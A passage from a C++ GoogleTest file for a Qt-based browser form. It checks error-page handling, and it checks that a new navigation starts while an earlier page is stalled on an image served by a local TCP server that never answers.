      WaitFor([&] { return home.Requests().contains("/file") && !form->EdgeBrowser1->Page()->isLoading(); }));
  Pump(500);
  EXPECT_FALSE(form->ShowingErrorPage());
  EXPECT_EQ(form->EdgeBrowser1->LocationURL(), page);
  EXPECT_EQ(Isolated("document.title"), "Pagina");

  // A navigation that replaces one still loading (its picture never comes)
  // starts all the same.
  QTcpServer silent; // takes connections and never answers
  ASSERT_TRUE(silent.listen(QHostAddress::LocalHost));
  std::vector<QString> started;
  QObject::connect(form->EdgeBrowser1, &tvplatform::WebView::NavigationStarting, form.get(),
                   [&](const QString &uri) { started.push_back(uri); });
  home.Route("/a", "<html><body>a<img src='http://slow.test:" + QByteArray::number(silent.serverPort()) +
                       "/never.png'></body></html>");
  home.Route("/b", "<html><body>b</body></html>");
  const QString a = home.Url("site.test", "/a"), b = home.Url("site.test", "/b");
  form->Navigate(a);
  ASSERT_TRUE(
      WaitFor([&] { return form->EdgeBrowser1->LocationURL() == a && silent.hasPendingConnections(); }));
  ASSERT_TRUE(form->EdgeBrowser1->Page()->isLoading());
  form->Navigate(b);
  ASSERT_TRUE(WaitFor([&] { return form->EdgeBrowser1->LocationURL() == b && form->edtURL->text() == b; }));
  EXPECT_THAT(started, ::testing::Contains(a));
  EXPECT_THAT(started, ::testing::Contains(b));
}

} // namespace
